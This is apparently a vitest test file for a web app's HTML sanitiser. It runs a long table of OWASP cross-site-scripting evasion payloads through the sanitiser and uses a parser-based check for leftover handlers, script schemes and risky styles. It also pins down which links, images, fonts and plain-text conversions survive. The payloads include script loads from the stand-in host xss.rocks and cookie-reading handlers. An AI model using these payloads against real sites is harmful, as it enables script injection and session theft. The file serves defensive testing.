/*
 * Runs the sanitiser's three outputs, page markup, a whole framed document and plain text, against
 * fixed inputs. One shared table of hostile strings goes through the first two, and `problems`
 * parses the result again and lists whatever breaks its own limits, so an empty list is a pass.
 * Input and output pairs then pin down what has to survive, such as links, pictures, fonts and
 * line breaks. The limits are written out here instead of imported, so a change in sanitize.ts is
 * measured against a separate copy. A DOM is needed, since code and checks both parse HTML.
 */
import { describe, expect, it } from 'vitest';
import { htmlToPlainText, sanitizeHtml, sanitizeHtmlDocument } from './sanitize';

/** Payloads of the OWASP XSS filter-evasion cheat sheet (and a few of their relatives). */
const PAYLOADS = [
  '<SCRIPT SRC=https://xss.rocks/xss.js></SCRIPT>',
  "javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/\"/+/onmouseover=1/+/[*/[]/+alert(1)//'>",
  '<IMG SRC="javascript:alert(\'XSS\');">',
  "<IMG SRC=javascript:alert('XSS')>",
  "<IMG SRC=JaVaScRiPt:alert('XSS')>",
  '<IMG SRC=javascript:alert(&quot;XSS&quot;)>',
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  '<a onmouseover="alert(document.cookie)">xxs link</a>',
  '<a onmouseover=alert(document.cookie)>xxs link</a>',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>',
  '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC= onmouseover="alert(\'xxs\')">',
  '<IMG onmouseover="alert(\'xxs\')">',
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  '<IMG SRC="jav\tascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0A;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0D;ascript:alert(\'XSS\');">',
  '<IMG SRC=" &#14;  javascript:alert(\'XSS\');">',
  '<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  '<SCRIPT/SRC="http://xss.rocks/xss.js"></SCRIPT>',
  '<<SCRIPT>alert("XSS");//\\<</SCRIPT>',
  '<SCRIPT SRC=http://xss.rocks/xss.js?< B >',
  '<SCRIPT SRC=//xss.rocks/.j>',
  '<IMG SRC="`<javascript:alert>`(\'XSS\')"',
  '<iframe src=http://xss.rocks/scriptlet.html <',
  '\\";alert(\'XSS\');//',
  '</TITLE><SCRIPT>alert("XSS");</SCRIPT>',
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
  '<BODY BACKGROUND="javascript:alert(\'XSS\')">',
  '<IMG DYNSRC="javascript:alert(\'XSS\')">',
  '<IMG LOWSRC="javascript:alert(\'XSS\')">',
  '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  '<IMG SRC=\'vbscript:msgbox("XSS")\'>',
  '<IMG SRC="livescript:[code]">',
  '<svg/onload=alert(\'XSS\')>',
  '<BODY ONLOAD=alert(\'XSS\')>',
  '<BGSOUND SRC="javascript:alert(\'XSS\');">',
  '<BR SIZE="&{alert(\'XSS\')}">',
  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  '<LINK REL="stylesheet" HREF="http://xss.rocks/xss.css">',
  '<STYLE>@import\'http://xss.rocks/xss.css\';</STYLE>',
  '<META HTTP-EQUIV="Link" Content="<http://xss.rocks/xss.css>; REL=stylesheet">',
  '<STYLE>BODY{-moz-binding:url("http://xss.rocks/xssmoz.xml#xss")}</STYLE>',
  '<STYLE>@im\\port\'\\ja\\vasc\\ript:alert("XSS")\';</STYLE>',
  '<IMG STYLE="xss:expr/*XSS*/ession(alert(\'XSS\'))">',
  'exp/*<A STYLE=\'no\\xss:noxss("*//*");xss:ex/*XSS*//*/*/pression(alert("XSS"))\'>',
  '<STYLE TYPE="text/javascript">alert(\'XSS\');</STYLE>',
  '<STYLE>.XSS{background-image:url("javascript:alert(\'XSS\')");}</STYLE><A CLASS=XSS></A>',
  '<STYLE type="text/css">BODY{background:url("javascript:alert(\'XSS\')")}</STYLE>',
  '<XSS STYLE="xss:expression(alert(\'XSS\'))">',
  '<XSS STYLE="behavior: url(xss.htc);">',
  '¼script¾alert(¢XSS¢)¼/script¾',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>',
  '<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>',
  '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>',
  '<TABLE BACKGROUND="javascript:alert(\'XSS\')">',
  '<TABLE><TD BACKGROUND="javascript:alert(\'XSS\')">',
  '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">',
  '<DIV STYLE="background-image:\\0075\\0072\\006C\\0028\'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029\'\\0029">',
  '<DIV STYLE="background-image: url(&#1;javascript:alert(\'XSS\'))">',
  '<DIV STYLE="width: expression(alert(\'XSS\'));">',
  '<BASE HREF="javascript:alert(\'XSS\');//">',
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  '<SCRIPT SRC="http://xss.rocks/xss.jpg"></SCRIPT>',
  '<!--#exec cmd="/bin/echo \'<SCR\'"--><!--#exec cmd="/bin/echo \'IPT SRC=http://xss.rocks/xss.js></SCRIPT>\'"-->',
  '<IMG SRC="http://www.thesiteyouareon.com/somecommand.php?somevariables=maliciouscode">',
  '<SCRIPT a=">" SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT =">" SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT a=">" \'\' SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT "a=\'>\'" SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT a=`>` SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT a=">\'>" SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<SCRIPT>document.write("<SCRI");</SCRIPT>PT SRC="httx://xss.rocks/xss.js"></SCRIPT>',
  '<A HREF="http://66.102.7.147/">XSS</A>',
  '<A HREF="javascript:document.location=\'http://www.google.com/\'">XSS</A>',
  '<A HREF="//www.google.com/">XSS</A>',
  '<A HREF="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">XSS</A>',
  '<a href="jav&#x09;ascript:alert(1)">XSS</a>',
  '<a href=" javascript:alert(1)">XSS</a>',
  '<a href="&#106;avascript:alert(1)">XSS</a>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<form action="javascript:alert(1)"><input type=submit></form>',
  '<isindex action="javascript:alert(1)" type=image>',
  '<div id="x" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">cover</div>',
];

/**
 * Holds the same tags as `ALLOWED_TAGS` in sanitize.ts, by hand. A tag added only there is
 * reported as soon as a payload brings it through, so widening the allow-list takes a deliberate
 * edit in both places.
 */
const ALLOWED = new Set([
  'a', 'abbr', 'b', 'big', 'blockquote', 'br', 'caption', 'center', 'cite', 'code', 'col', 'colgroup',
  'dd', 'del', 'div', 'dl', 'dt', 'em', 'figcaption', 'figure', 'font', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6',
  'hr', 'i', 'img', 'ins', 'kbd', 'li', 'mark', 'ol', 'p', 'pre', 'q', 's', 'small', 'span', 'strike',
  'strong', 'sub', 'sup', 'table', 'tbody', 'td', 'tfoot', 'th', 'thead', 'tr', 'u', 'ul',
  'article', 'section', 'header', 'footer',
]);

/** Every way the output could still run code or escape its box. */
function problems(html: string): string[] {
  // The content of a template element is inert: parsing into it loads no picture and fires no
  // handler, so even output that failed to be cleaned can be inspected without running.
  const template = document.createElement('template');
  template.innerHTML = html;
  const found: string[] = [];
  // Elements are judged after parsing, not by searching the string, so words such as "alert(1)"
  // left over as plain text do not count as a problem.
  for (const el of template.content.querySelectorAll('*')) {
    // HTML elements report their tag name in capitals, while SVG and MathML ones keep their own
    // case; lower case makes both comparable with the set.
    const tag = el.tagName.toLowerCase();
    if (!ALLOWED.has(tag)) found.push(`tag ${tag}`);
    // The parser has already decoded character references in the values, so "&#106;avascript:" is
    // seen here as "javascript:".
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      // Browsers ignore blanks and control characters inside a scheme ("jav&#x09;ascript:").
      const value = [...attr.value].filter((ch) => ch.charCodeAt(0) > 0x20).join('').toLowerCase();
      // The prefix covers handlers by rule instead of by list, so `ontoggle` or an event added to
      // browsers later needs no edit here.
      if (name.startsWith('on')) found.push(`event ${name}`);
      // Tested on every attribute, whatever its name. With blanks removed and case lowered,
      // "jav&#x0A;ascript:alert('XSS');" begins with "javascript" and is caught. Only the text
      // kinds of data address are listed, because inline data pictures are meant to be kept.
      if (/^(javascript|vbscript|livescript|data:text)/.test(value)) found.push(`${name}=${attr.value}`);
      // An address has to match one of the four link schemes, so a relative or empty href is
      // reported as well. A refused link passes only because its href is gone altogether.
      if (name === 'href' && !/^(https|tel|mailto|sms):/.test(value)) found.push(`href ${attr.value}`);
      // The blanks are already out of the value, so "position : fixed" and "url (" are found in
      // their compact forms. The reported text is the original value, which is easier to recognise
      // in a failure.
      if (name === 'style' && /position|z-index|url\(|expression/.test(value)) found.push(`style ${attr.value}`);
      // These are reported whatever their value, since none of them is in the sanitiser's
      // attribute list. The link `target` is also removed by a hook there.
      if (['formaction', 'action', 'background', 'dynsrc', 'lowsrc', 'id', 'target'].includes(name)) found.push(`attr ${name}`);
    }
  }
  // Descriptions are returned instead of a yes or no, so a failed comparison with the empty list
  // prints exactly which tag or attribute came through.
  return found;
}

describe('sanitizeHtml', () => {
  // Each payload is wrapped in an array of its own, which makes it one row with one argument; the
  // row's text then fills the %s in the test name.
  it.each(PAYLOADS.map((p) => [p]))('neutralises %s', (payload) => {
    const out = sanitizeHtml(payload);
    expect(problems(out)).toEqual([]);
    // Looks at the raw string, beside the parsed check above. An escaped "&lt;script" is only text
    // and does not match.
    expect(out.toLowerCase()).not.toContain('<script');
  });

  // Refused links are marked by two hooks working together: one notes the element while its href
  // can still be read, the other adds the mark afterwards. That is why an anchor without any href
  // gets no mark, and a mark sent by the server is dropped like any attribute outside the list.
  // For pictures, "x" has neither a scheme nor a leading slash, so its src is removed and an empty
  // alt is added, giving <img alt="">.
  it.each([
    ['an https link', '<a href="https://tavu.vn/tin?id=1&amp;a=2">Tin</a>', '<a href="https://tavu.vn/tin?id=1&amp;a=2">Tin</a>'],
    ['a phone link', '<a href="tel:0912345678">Gọi</a>', '<a href="tel:0912345678">Gọi</a>'],
    ['a mail link', '<a href="mailto:hotro@tavu.vn">Thư</a>', '<a href="mailto:hotro@tavu.vn">Thư</a>'],
    ['a plain-http link, as refused-link text', '<a href="http://tavu.vn">Tin</a>', '<a data-refused-link="" role="link" tabindex="0">Tin</a>'],
    ['a javascript link, as refused-link text', '<a href="javascript:alert(1)">Tin</a>', '<a data-refused-link="" role="link" tabindex="0">Tin</a>'],
    ['a relative link, as refused-link text', '<a href="/r/abc">Tin</a>', '<a data-refused-link="" role="link" tabindex="0">Tin</a>'],
    ['an anchor that never had an address, as plain text', '<a>Tin</a>', '<a>Tin</a>'],
    ['a refused-link mark sent by the server, dropped', '<a data-refused-link="" role="link">Tin</a>', '<a>Tin</a>'],
    ['a link target', '<a href="https://tavu.vn" target="_top">Tin</a>', '<a href="https://tavu.vn">Tin</a>'],
    ['formatting', '<p><b>Đậm</b> <i>nghiêng</i><br><u>gạch</u></p>', '<p><b>Đậm</b> <i>nghiêng</i><br><u>gạch</u></p>'],
    ['a harmless inline style', '<span style="color: red; font-size: 14px;">Đỏ</span>', '<span style="color: red; font-size: 14px;">Đỏ</span>'],
    ['a picture from https', '<img src="https://cdn.tavu.vn/a.jpg" alt="Ảnh">', '<img src="https://cdn.tavu.vn/a.jpg" alt="Ảnh">'],
    ['a picture from the app server, at its address there', '<img src="/Handler/ImageHandler.ashx?n=1">', `<img src="${location.origin}/Handler/ImageHandler.ashx?n=1" alt="">`],
    ['a plain-http picture of another host, without its source', '<img src="http://cdn.example/a.jpg">', '<img alt="">'],
    ['an inline data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">'],
    ['a scheme-relative picture, without its source', '<img src="//evil.example/a.png">', '<img alt="">'],
    ['a picture named by a bare word, without its source', '<img src="x">', '<img alt="">'],
    ['plain text', 'Trần Minh An & <3', 'Trần Minh An &amp; &lt;3'],
    ['nothing', '', ''],
  ])('keeps %s', (_what, input, expected) => {
    // Compares the exact serialised string, so attribute order counts: the mark, then role, then
    // tabindex, as the hook sets them.
    expect(sanitizeHtml(input)).toBe(expected);
  });

  // Both values return before the purifier is reached, so callers may pass a missing field of a
  // server answer directly.
  it('treats absent html as empty', () => {
    expect(sanitizeHtml(null)).toBe('');
    expect(sanitizeHtml(undefined)).toBe('');
  });
});

describe('sanitizeHtmlDocument', () => {
  // Reads the finished string back as a document, much as a frame would. Scripts in a document
  // made by DOMParser do not run, so the result can be queried freely.
  const parse = (doc: string) => new DOMParser().parseFromString(doc, 'text/html');

  it('keeps the body and style sheets, drops scripts and handlers', () => {
    const doc = parse(
      sanitizeHtmlDocument(
        '<html><head><title>x</title><script>alert(1)</script><style>h1{color:#00AFF0}</style>' +
          '<meta http-equiv="refresh" content="0;url=https://evil.example"></head>' +
          '<body onload="alert(1)"><h1>Giới thiệu</h1><img src=x onerror=alert(1)><a href="https://tavu.vn">TAVU</a></body></html>',
      ),
    );
    expect(doc.querySelector('script')).toBeNull();
    // Only the body's inner HTML and the text of the style sheets are carried over; the head is
    // written anew, so the server's own meta elements have no way into it.
    expect(doc.querySelector('meta[http-equiv="refresh"]')).toBeNull();
    // The body tag is also written anew, which loses all attributes the server put on it, not just
    // its handlers.
    expect(doc.body.getAttribute('onload')).toBeNull();
    expect(doc.querySelector('h1')?.textContent).toBe('Giới thiệu');
    // The list also holds the app's font and refused-link sheets, so the test looks for one entry
    // equal to the server's sheet, with its text unchanged.
    expect([...doc.querySelectorAll('style')].map((s) => s.textContent)).toContain('h1{color:#00AFF0}');
    // Only the body is checked, because the new head rightly holds style, meta and base elements
    // that the tag set does not include.
    expect(problems(doc.body.innerHTML)).toEqual([]);
    expect(doc.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content')).toContain("default-src 'none'");
  });

  it.each([
    ['a document without a font of its own gets the app’s', '<p>a</p>', 'Be Vietnam Pro'],
    ['a document’s own font wins over the app’s', '<style>body{font-family:Georgia,serif}</style><p>a</p>', 'Georgia'],
  ])('%s', (_name, html, family) => {
    const doc = parse(sanitizeHtmlDocument(html));
    const sheets = [...doc.querySelectorAll('style')];
    // The app's font sheet has to be the first one: for rules of equal weight the later sheet
    // wins, and that is what lets a document's own font replace it.
    expect(sheets[0].hasAttribute('data-app-font')).toBe(true);
    // The last body rule that names a font decides.
    const rules = sheets.map((s) => s.textContent ?? '').join('\n').match(/body\s*\{[^}]*font-family:[^;}]*/g) ?? [];
    // In the second row the app's body rule matches first and "body{font-family:Georgia,serif"
    // last, so Georgia is found. With no matching rule the value is undefined and the expectation
    // fails.
    expect(rules.at(-1)).toContain(family);
    // The policy starts from default-src 'none', so without a font-src of its own the frame could
    // load no font file, the app's included.
    expect(doc.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content')).toContain("font-src 'self'");
  });

  it('a refused link looks like a link in the frame too, and the document may restyle it', () => {
    const doc = parse(sanitizeHtmlDocument('<html><head><style>a{color:red}</style></head><body><a href="javascript:x()">Bấm</a></body></html>'));
    // The framed document goes through the same purifier and hooks as page markup, so the mark is
    // set here in the same way.
    expect(doc.querySelector('a')?.hasAttribute('data-refused-link')).toBe(true);
    const sheets = [...doc.querySelectorAll('style')].map((s) => s.textContent ?? '');
    // Positions in the list follow document order, so the smaller index is the sheet that applies
    // first. The server's sheet is looked up by its whole text and must therefore arrive
    // unaltered.
    expect(sheets.findIndex((css) => css.includes('data-refused-link'))).toBeLessThan(sheets.indexOf('a{color:red}'));
  });

  it('drops style-sheet imports and cannot be broken out of a style element', () => {
    // The import is cut up to and including its semicolon, which leaves " p{margin:0}" in place;
    // the rules after an import must not be lost with it.
    const out = sanitizeHtmlDocument('<style>@import url(https://evil.example/x.css); p{margin:0}</style><p>a</p>');
    expect(out).not.toContain('@import');
    expect(out).toContain('p{margin:0}');
  });

  // Repeats the table because this route differs: the parser starts inside a body, and style
  // elements are allowed through, then lifted out of the body before its HTML is read.
  it.each(PAYLOADS.map((p) => [p]))('neutralises %s in a document body', (payload) => {
    const doc = parse(sanitizeHtmlDocument(`<html><body>${payload}</body></html>`));
    // Covers the whole document, so it would also find a script that ended up in the head through
    // a style sheet's text.
    expect(doc.querySelectorAll('script')).toHaveLength(0);
    expect(problems(doc.body.innerHTML)).toEqual([]);
  });
});

describe('htmlToPlainText', () => {
  // Every block pushes a line before and after itself, and empty lines are filtered out at the
  // end. The second row collects '', 'Dòng một', '', 'Dòng hai', 'Dòng ba', '' and so gives three
  // lines. Text with no tag or character reference returns early, which is why 'Con đã đến lớp lúc
  // 07:42.  ' keeps its trailing blanks. In 'x<y' no '>' follows, so it does not count as a tag.
  it.each([
    ['a push body', '<p>Con được <b>khen thưởng</b> vì tiến bộ trong tháng.</p>', 'Con được khen thưởng vì tiến bộ trong tháng.'],
    ['paragraphs and line breaks as lines', '<p>Dòng một</p><p>Dòng hai<br>Dòng ba</p>', 'Dòng một\nDòng hai\nDòng ba'],
    ['list items as lines', '<ul><li>Áo mưa</li><li>Mũ</li></ul>', 'Áo mưa\nMũ'],
    ['white space of the markup collapsed', '<div>\n  Lịch   nghỉ\n  <span>lễ</span>\n</div>', 'Lịch nghỉ lễ'],
    ['character references read', '<p>Toán &amp; Văn &lt;10&gt; &#272;i</p>', 'Toán & Văn <10> Đi'],
    ['a script and its text dropped', '<p>Chào</p><script>alert(1)</script><style>p{}</style>', 'Chào'],
    ['a link keeps its words', '<a href="javascript:alert(1)">Xem</a> chi tiết', 'Xem chi tiết'],
    ['plain text as it stands', 'Con đã đến lớp lúc 07:42.  ', 'Con đã đến lớp lúc 07:42.  '],
    ['a lone "<" is not markup', 'Điểm < 5 và x<y', 'Điểm < 5 và x<y'],
    ['nothing', '', ''],
    ['no text', null, ''],
  ])('%s', (_name, html, text) => {
    expect(htmlToPlainText(html)).toBe(text);
  });
});
